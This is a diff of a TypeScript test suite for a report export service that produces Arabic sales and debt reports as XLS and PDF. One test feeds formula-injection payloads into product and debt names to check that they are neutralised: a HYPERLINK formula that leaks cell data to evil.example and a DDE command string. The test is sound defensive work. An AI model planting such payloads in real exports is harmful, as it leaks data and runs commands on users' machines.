@@ -15,6 +15,7 @@ import {
 } from '../../features/operations/domain/report_records';
 import type { SharedFile } from '../../platform/share/share_service';
 import { createTestPlatform, type TestPlatform } from '../../../tests/support/node_platform';
+import { blankRuns, pdfWords, phraseBox } from '../../../tests/support/pdf_pages';
 import {
   debtTypeLabel,
   escapeHtml,
@@ -25,6 +26,11 @@ import {
   ReportExportService,
   reportStamp,
 } from './report_export_service';
+
+import { DRAWN_NAME_LENGTH } from '../utils/text_bounds';
+
+/** The file as the spreadsheet reader opens it. */
+const readBook = (bytes: Uint8Array) => XLSX.read(bytes, { type: 'array' });
 
 const cairo = path.resolve('node_modules/@expo-google-fonts/cairo');
 const fonts = async () => ({
@@ -62,74 +68,79 @@ function report(init: Partial<ConstructorParameters<typeof LocalDetailedReport>[
   });
 }
 
+// A text cell is marked as text; an amount or a count is a number cell showing its digits alone.
+const tdText = (html: string) => `<td class="text" data-t="s">${html}</td>`;
+const tdAmount = (digits: string) => `<td class="amount" data-t="n" x:num="${Number(digits)}">${digits}</td>`;
+const tdCount = (digits: string) => `<td class="count" data-t="n" x:num="${digits}">${digits}</td>`;
+
 const EXPECTED_HTML = [
   '<!doctype html>',
-  '<html dir="rtl" lang="ar">',
-  '<head><meta charset="utf-8"></head>',
+  '<html dir="rtl" lang="ar" xmlns:x="urn:schemas-microsoft-com:office:excel">',
+  '<head><meta charset="utf-8"><style>td.text{mso-number-format:"\\@";}td.amount{mso-number-format:"0\\.00";}td.count{mso-number-format:"0";}</style></head>',
   '<body>',
   '<h1>تقرير Quelvora</h1>',
   '<p>تاريخ التقرير: 2025/03/07 09:05</p>',
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>المبيعات</td><td>${m('1,500.00')}</td></tr>`,
-  `<tr><td>المشتريات</td><td>${m('800.00')}</td></tr>`,
-  `<tr><td>إجمالي الربح</td><td>${m('400.50')}</td></tr>`,
-  `<tr><td>المصاريف</td><td>${m('120.00')}</td></tr>`,
-  `<tr><td>صافي الربح</td><td>${m('280.50')}</td></tr>`,
-  `<tr><td>ديون العملاء</td><td>${m('60.00')}</td></tr>`,
-  `<tr><td>ديون الموردين</td><td>${m('0.00')}</td></tr>`,
-  `<tr><td>قيمة المخزون</td><td>${m('9,000.00')}</td></tr>`,
-  '<tr><td>منتجات ناقصة</td><td>3</td></tr>',
+  `<tr>${tdText('المبيعات')}${tdAmount('1500.00')}</tr>`,
+  `<tr>${tdText('المشتريات')}${tdAmount('800.00')}</tr>`,
+  `<tr>${tdText('إجمالي الربح')}${tdAmount('400.50')}</tr>`,
+  `<tr>${tdText('المصاريف')}${tdAmount('120.00')}</tr>`,
+  `<tr>${tdText('صافي الربح')}${tdAmount('280.50')}</tr>`,
+  `<tr>${tdText('ديون العملاء')}${tdAmount('60.00')}</tr>`,
+  `<tr>${tdText('ديون الموردين')}${tdAmount('0.00')}</tr>`,
+  `<tr>${tdText('قيمة المخزون')}${tdAmount('9000.00')}</tr>`,
+  `<tr>${tdText('منتجات ناقصة')}${tdCount('3')}</tr>`,
   '</tbody>',
   '</table>',
   '<h2>ملخص هذا الشهر</h2>',
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>مبيعات الفترة</td><td>${m('1,200.00')}</td></tr>`,
-  `<tr><td>المشتريات</td><td>${m('300.00')}</td></tr>`,
-  `<tr><td>إجمالي الربح</td><td>${m('350.00')}</td></tr>`,
-  `<tr><td>المصاريف</td><td>${m('120.00')}</td></tr>`,
-  `<tr><td>صافي الربح</td><td>${m('230.00')}</td></tr>`,
-  '<tr><td>عدد الفواتير</td><td>4</td></tr>',
+  `<tr>${tdText('مبيعات الفترة')}${tdAmount('1200.00')}</tr>`,
+  `<tr>${tdText('المشتريات')}${tdAmount('300.00')}</tr>`,
+  `<tr>${tdText('إجمالي الربح')}${tdAmount('350.00')}</tr>`,
+  `<tr>${tdText('المصاريف')}${tdAmount('120.00')}</tr>`,
+  `<tr>${tdText('صافي الربح')}${tdAmount('230.00')}</tr>`,
+  `<tr>${tdText('عدد الفواتير')}${tdCount('4')}</tr>`,
   '</tbody>',
   '</table>',
   '<h2>تصنيفات المصاريف</h2>',
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>كهرباء &amp; &quot;ماء&quot; &lt;شهري&gt; (2)</td><td>${m('120.00')}</td></tr>`,
+  `<tr>${tdText('كهرباء &amp; &quot;ماء&quot; &lt;شهري&gt; (2)')}${tdAmount('120.00')}</tr>`,
   '</tbody>',
   '</table>',
   '<h2>ربحية الأيام</h2>',
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>07/03</td><td>صافي ${m('230.00')} - ربح ${m('350.00')} - مصاريف ${m('120.00')}</td></tr>`,
+  `<tr>${tdText('07/03')}${tdText(`صافي ${m('230.00')} - ربح ${m('350.00')} - مصاريف ${m('120.00')}`)}</tr>`,
   '</tbody>',
   '</table>',
   '<h2>ربحية الشهور</h2>',
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>03/2025</td><td>صافي ${m('230.00')} - ربح ${m('350.00')} - مصاريف ${m('120.00')}</td></tr>`,
+  `<tr>${tdText('03/2025')}${tdText(`صافي ${m('230.00')} - ربح ${m('350.00')} - مصاريف ${m('120.00')}`)}</tr>`,
   '</tbody>',
   '</table>',
   '<h2>طرق الدفع</h2>',
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>نقدي</td><td>3 - ${m('900.00')}</td></tr>`,
-  `<tr><td>بطاقة</td><td>1 - ${m('300.00')}</td></tr>`,
+  `<tr>${tdText('نقدي')}${tdText(`3 - ${m('900.00')}`)}</tr>`,
+  `<tr>${tdText('بطاقة')}${tdText(`1 - ${m('300.00')}`)}</tr>`,
   '</tbody>',
   '</table>',
   '<h2>أفضل المنتجات</h2>',
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>حليب (3)</td><td>${m('900.00')}</td></tr>`,
-  `<tr><td>جبنة (2.50)</td><td>${m('300.00')}</td></tr>`,
+  `<tr>${tdText('حليب (3)')}${tdAmount('900.00')}</tr>`,
+  `<tr>${tdText('جبنة (2.50)')}${tdAmount('300.00')}</tr>`,
   '</tbody>',
   '</table>',
   '<h2>المنتجات الراكدة</h2>',
@@ -143,20 +154,20 @@ const EXPECTED_HTML = [
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>إجمالي الديون المفتوحة</td><td>1 - ${m('60.00')}</td></tr>`,
-  `<tr><td>ديون العملاء</td><td>${m('60.00')}</td></tr>`,
-  `<tr><td>ديون الموردين</td><td>${m('0.00')}</td></tr>`,
-  `<tr><td>ديون متأخرة</td><td>1 - ${m('60.00')}</td></tr>`,
-  `<tr><td>مستحقة اليوم</td><td>0 - ${m('0.00')}</td></tr>`,
-  `<tr><td>قريبة الاستحقاق</td><td>${m('0.00')}</td></tr>`,
-  `<tr><td>مدفوع من الديون</td><td>${m('40.00')}</td></tr>`,
+  `<tr>${tdText('إجمالي الديون المفتوحة')}${tdText(`1 - ${m('60.00')}`)}</tr>`,
+  `<tr>${tdText('ديون العملاء')}${tdAmount('60.00')}</tr>`,
+  `<tr>${tdText('ديون الموردين')}${tdAmount('0.00')}</tr>`,
+  `<tr>${tdText('ديون متأخرة')}${tdText(`1 - ${m('60.00')}`)}</tr>`,
+  `<tr>${tdText('مستحقة اليوم')}${tdText(`0 - ${m('0.00')}`)}</tr>`,
+  `<tr>${tdText('قريبة الاستحقاق')}${tdAmount('0.00')}</tr>`,
+  `<tr>${tdText('مدفوع من الديون')}${tdAmount('40.00')}</tr>`,
   '</tbody>',
   '</table>',
   '<h2>ديون مستحقة</h2>',
   '<table border="1">',
   '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
   '<tbody>',
-  `<tr><td>مورد - بدون اسم</td><td>${m('60.00')} - بدون تاريخ</td></tr>`,
+  `<tr>${tdText('مورد - بدون اسم')}${tdText(`${m('60.00')} - بدون تاريخ`)}</tr>`,
   '</tbody>',
   '</table>',
   '</body>',
@@ -251,27 +262,74 @@ describe('ReportExportService', () => {
       expect(shared[0].bytes).toEqual(bytes);
     });
 
-    it('opens as tables in a spreadsheet reader, the figures in their cells', async () => {
+    it('opens as tables in a spreadsheet reader: labels as text, amounts and counts as numbers', async () => {
       now = new Date(2025, 2, 7, 9, 5, 13);
       await service().shareExcel(summary, report());
       const bytes = await platform.files.read('quelvora_report_20250307_090513.xls');
       fs.writeFileSync(path.join(out, 'report.xls'), bytes);
-      const book = XLSX.read(bytes, { type: 'array' });
+      const book = readBook(bytes);
       // Each table of the document is read as a sheet of its own, in document order.
       expect(book.SheetNames).toHaveLength(10);
       const sheet = (index: number) =>
-        XLSX.utils
-          .sheet_to_json<string[]>(book.Sheets[book.SheetNames[index]], { header: 1, raw: false })
-          .map((row) => row.map((cell) => String(cell ?? '').trim()));
+        XLSX.utils.sheet_to_json<unknown[]>(book.Sheets[book.SheetNames[index]], { header: 1, raw: true });
       const cells = book.SheetNames.flatMap((_name, index) => sheet(index));
       expect(sheet(0)[0]).toEqual(['البند', 'القيمة']);
       expect(sheet(0)).toHaveLength(10);
       expect(sheet(7)).toEqual([['البند', 'القيمة'], ['لا توجد بيانات']]);
       const find = (label: string) => cells.find((row) => row[0] === label);
-      expect(find('المبيعات')?.[1]).toContain('1,500.00');
-      expect(find('منتجات ناقصة')?.[1]).toBe('3');
-      expect(find('كهرباء & "ماء" <شهري> (2)')?.[1]).toContain('120.00');
+      expect(find('المبيعات')?.[1]).toBe(1500);
+      expect(find('إجمالي الربح')?.[1]).toBe(400.5);
+      expect(find('منتجات ناقصة')?.[1]).toBe(3);
+      expect(find('كهرباء & "ماء" <شهري> (2)')?.[1]).toBe(120);
       expect(find('مورد - بدون اسم')?.[1]).toContain('بدون تاريخ');
+      // Day and month labels stay the labels they show, not dates.
+      expect(find('07/03')?.[1]).toContain('230.00');
+      expect(find('03/2025')?.[1]).toContain('230.00');
+    });
+
+    it('writes no cell a spreadsheet program would read as a formula, and keeps the text', async () => {
+      now = new Date(2025, 2, 7, 9, 5, 14);
+      const hostile = [
+        '=HYPERLINK("http://evil.example/?d="&A1,"x")',
+        '+cmd|" /C calc"!A0',
+        '-2+3',
+        '@SUM(A1)',
+        '\t=1+1',
+        '\r=1+1',
+        '  =1+1',
+      ];
+      await service().shareExcel(
+        summary,
+        report({
+          bestProducts: hostile.map((name, i) => new ProductReportRecord(name, 1, i + 1)),
+          expenseCategories: [new ExpenseCategorySummary('+cmd|" /C calc"!A0', 5, 1)],
+          dueDebts: [new DueDebtReportRecord('customer', '=1+1', 5, null)],
+        }),
+      );
+      const book = readBook(await platform.files.read('quelvora_report_20250307_090514.xls'));
+      const texts: string[] = [];
+      for (const name of book.SheetNames) {
+        const ws = book.Sheets[name];
+        for (const [address, cell] of Object.entries(ws)) {
+          if (address.startsWith('!')) continue;
+          expect(cell.f).toBeUndefined();
+          if (cell.t === 's') texts.push(String(cell.v));
+        }
+      }
+      expect(texts.filter((text) => /^\s*[=+\-@]/.test(text))).toEqual([]);
+      // The apostrophe leads, the name follows (its blanks as HTML shows them).
+      for (const name of hostile) expect(texts).toContain(`'${name} (1)`.replace(/\s+/g, ' '));
+      expect(texts).toContain(`'+cmd|" /C calc"!A0 (1)`);
+      expect(texts).toContain('عميل - =1+1');
+    });
+
+    it('clips a name of megabytes to a line of the document', async () => {
+      now = new Date(2025, 2, 7, 9, 5, 15);
+      const huge = 'ز'.repeat(10_000_000);
+      await service().shareExcel(summary, report({ bestProducts: [new ProductReportRecord(huge, 1, 5)] }));
+      const text = new TextDecoder().decode(await platform.files.read('quelvora_report_20250307_090515.xls'));
+      expect(text.length).toBeLessThan(20_000);
+      expect(text).toContain(`${'ز'.repeat(DRAWN_NAME_LENGTH - 1)}… (1)`);
     });
 
     it('holds only the summary table without a detailed report', async () => {
@@ -392,6 +450,25 @@ describe('ReportExportService', () => {
       ]);
     });
 
+    it('draws the space before "في" on the page, not only in the extracted text', async () => {
+      now = new Date(2025, 2, 7, 12, 0, 4);
+      const names = ['شاي في أكياس', 'قهوة في علبة', 'فن من فيه'];
+      await service().sharePdf(
+        summary,
+        report({ bestProducts: names.map((name) => new ProductReportRecord(name, 3, 900)) }),
+      );
+      const pdf = inspect(shared[0].bytes, 'word_spaces');
+      for (const name of names) {
+        expect(pdf.text).toContain(`${name} `);
+        const drawn = [...name.split(' ')[0]].reverse().join('');
+        const page = [1, 2, 3].find((n) => pdfWords(pdf.file, n).some((word) => word.text.includes(drawn)))!;
+        const box = phraseBox(pdfWords(pdf.file, page), drawn);
+        // A drawn space is a blank a quarter of the 11 pt type wide; the gaps inside a word are narrower.
+        const spaces = blankRuns(pdf.file, page, box).filter((width) => width >= 11 / 4);
+        expect(spaces, name).toHaveLength(3);
+      }
+    });
+
     it('holds only the title, the date and the summary without a detailed report', async () => {
       now = new Date(2025, 2, 7, 12, 0, 1);
       await service().sharePdf(summary, null);
@@ -461,6 +538,18 @@ describe('ReportExportService', () => {
       expect(count(/جهة رقم/g)).toBe(20);
       expect(pdf.text).toContain('تقرير Quelvora');
       expect(pdf.text).toContain('ديون مستحقة');
+      // Each later page opens with the header row of the table it continues, or with a new section's title
+      // and then that section's header row.
+      for (let page = 2; page <= pdf.pages; page += 1) {
+        const lines = new Map<number, string[]>();
+        for (const word of pdfWords(pdf.file, page)) {
+          const y = Math.round(word.yMin);
+          lines.set(y, [...(lines.get(y) ?? []), word.text]);
+        }
+        const top = [...lines.entries()].sort((a, b) => a[0] - b[0]).slice(0, 2);
+        const headerAt = top.findIndex(([, words]) => words.includes('دنبلا') && words.includes('ةميقلا'));
+        expect(headerAt, `page ${page}`).toBeGreaterThanOrEqual(0);
+      }
       execFileSync('pdftoppm', ['-png', '-r', '50', pdf.file, path.join(out, 'large')]);
     });
 
